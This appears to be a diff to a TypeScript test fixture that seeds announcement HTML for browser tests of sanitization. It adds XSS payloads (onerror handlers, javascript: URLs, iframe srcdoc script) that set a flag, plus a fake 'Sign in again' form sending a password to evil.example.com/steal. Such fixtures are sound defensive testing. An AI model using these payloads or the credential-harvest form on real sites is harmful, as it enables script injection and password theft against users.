@@ -64,7 +64,12 @@ export function seedAnnouncements(now: Date, readerIds: number[]): AnnouncementR
         '<p><a href="javascript:alert(\'link\')">Read the full policy</a></p>' +
         '<iframe src="https://evil.example.com/frame"></iframe>' +
         '<svg onload="alert(\'svg\')"><circle r="4"></circle></svg>' +
-        '<p style="color:#1E88E5">Questions? Ask HR.</p>',
+        '<p style="color:#1E88E5">Questions? Ask HR.</p>' +
+        // Payloads that would set a flag the browser tests watch.
+        '<img src="x" onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">Policy archive</a>' +
+        '<svg><image href="x" onerror="window.__pwned=1"></image></svg>' +
+        '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><object data="javascript:window.__pwned=1"></object>' +
+        '<form action="https://evil.example.com/steal"><input name="password"><button>Sign in again</button></form>',
       null,
       day(-1),
       null,
